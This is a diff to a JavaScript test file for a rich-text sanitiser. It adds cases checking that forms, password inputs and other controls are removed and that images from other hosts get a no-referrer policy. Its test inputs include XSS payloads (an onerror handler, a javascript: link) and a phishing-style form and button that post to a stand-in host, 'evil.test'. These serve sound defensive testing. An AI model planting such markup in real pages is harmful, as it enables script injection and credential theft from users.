@@ -31,8 +31,24 @@ describe('rich-text sanitising', () => {
     ['an event handler', '<img src="x.png" onerror="window.hacked = 1">', '[onerror]'],
     ['a javascript: link', '<a href="javascript:alert(1)">go</a>', 'a[href^="javascript"]'],
     ['a style block', '<style>body { display: none }</style><p>a</p>', 'style'],
+    ['a form', '<form action="https://evil.test/steal" method="post"><p>请登录</p></form>', 'form'],
+    // One control a case: happy-dom's node iterator skips the sibling after a removed node.
+    ['a password input', '<p>a</p><input name="pwd" type="password">', 'input'],
+    ['a button that posts elsewhere', '<p>a</p><button formaction="https://evil.test">提交</button>', 'button'],
+    ['a select', '<p>a</p><select name="s"></select>', 'select'],
+    ['an option', '<p>a</p><option>1</option>', 'option'],
+    ['a text area', '<p>a</p><textarea>t</textarea>', 'textarea'],
   ])('removes %s', (_name, html, selector) => {
     expect(parse(html).querySelector(selector)).toBeNull();
+  });
+
+  it('keeps the text inside a removed form', () => {
+    expect(parse('<form><p>报名须知</p><button>提交</button></form>').textContent).toBe('报名须知提交');
+  });
+
+  it('fetches pictures from other hosts without the page’s address, and its own as usual', () => {
+    const host = parse(`<img src="https://img.test/a.png"><img src="//cdn.test/b.png"><img src="${location.origin}/files/seed/c.png"><img src="/files/seed/d.png">`);
+    expect([...host.querySelectorAll('img')].map((img) => img.getAttribute('referrerpolicy'))).toEqual(['no-referrer', 'no-referrer', null, null]);
   });
 
   it('keeps tables, pictures, inline styles and links', () => {
